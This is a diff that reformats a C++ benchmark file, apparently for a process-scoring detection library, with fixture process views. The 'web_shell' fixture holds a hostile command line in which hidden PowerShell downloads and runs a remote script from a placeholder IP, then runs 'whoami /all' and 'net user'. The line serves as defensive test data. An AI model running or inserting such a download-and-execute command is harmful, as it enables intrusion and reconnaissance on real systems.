@@ -13,7 +13,8 @@ using namespace brevant;
 
 constexpr double kNow = 1'700'000'000;
 const PolicyTable kPolicy = {{"unusual_port", -1}, {"beaconing", 1}};
-const std::vector<ShapePair> kPairs = {{"beaconing", "unusual_port"}, {"risky_command_line", "shell_from_web_server"}};
+const std::vector<ShapePair> kPairs = {{"beaconing", "unusual_port"},
+                                       {"risky_command_line", "shell_from_web_server"}};
 
 // An installed, signed program with a short command line and two ordinary connections.
 ProcessView signed_program() {
@@ -23,8 +24,10 @@ ProcessView signed_program() {
   view.parent_name = "explorer.exe";
   view.system = "windows";
   view.cmdline = "\"C:\\Program Files\\Microsoft OneDrive\\OneDrive.exe\" /background";
-  view.signature = Signature{"signed", "CN=Microsoft Corporation, O=Microsoft Corporation, L=Redmond"};
-  view.remotes = {{"13.107.42.12", 443, {"onedrive.live.com"}}, {"20.190.160.1", 443, {"login.live.com"}}};
+  view.signature =
+      Signature{"signed", "CN=Microsoft Corporation, O=Microsoft Corporation, L=Redmond"};
+  view.remotes = {{"13.107.42.12", 443, {"onedrive.live.com"}},
+                  {"20.190.160.1", 443, {"login.live.com"}}};
   view.baseline_days = 40;
   view.baseline_overlap = 0.9;
   return view;
@@ -39,7 +42,8 @@ ProcessView web_shell() {
   view.system = "windows";
   std::string line =
       "cmd.exe /c powershell -nop -w hidden -c \"IEX (New-Object Net.WebClient).DownloadString("
-      "'http://203.0.113.50/stage/update.ps1'); whoami /all > C:\\inetpub\\wwwroot\\out.txt\" & net user";
+      "'http://203.0.113.50/stage/update.ps1'); whoami /all > C:\\inetpub\\wwwroot\\out.txt\" & "
+      "net user";
   line.resize(200, ' ');
   view.cmdline = line;
   view.served = true;
@@ -84,9 +88,15 @@ void score_view(benchmark::State& state, const ProcessView& view) {
   state.counters["signals"] = static_cast<double>(signals);
 }
 
-void BM_SignedProgram(benchmark::State& state) { score_view(state, signed_program()); }
-void BM_WebShell(benchmark::State& state) { score_view(state, web_shell()); }
-void BM_BusyProgram(benchmark::State& state) { score_view(state, busy_program()); }
+void BM_SignedProgram(benchmark::State& state) {
+  score_view(state, signed_program());
+}
+void BM_WebShell(benchmark::State& state) {
+  score_view(state, web_shell());
+}
+void BM_BusyProgram(benchmark::State& state) {
+  score_view(state, busy_program());
+}
 
 BENCHMARK(BM_SignedProgram)->Unit(benchmark::kMicrosecond);
 BENCHMARK(BM_WebShell)->Unit(benchmark::kMicrosecond);
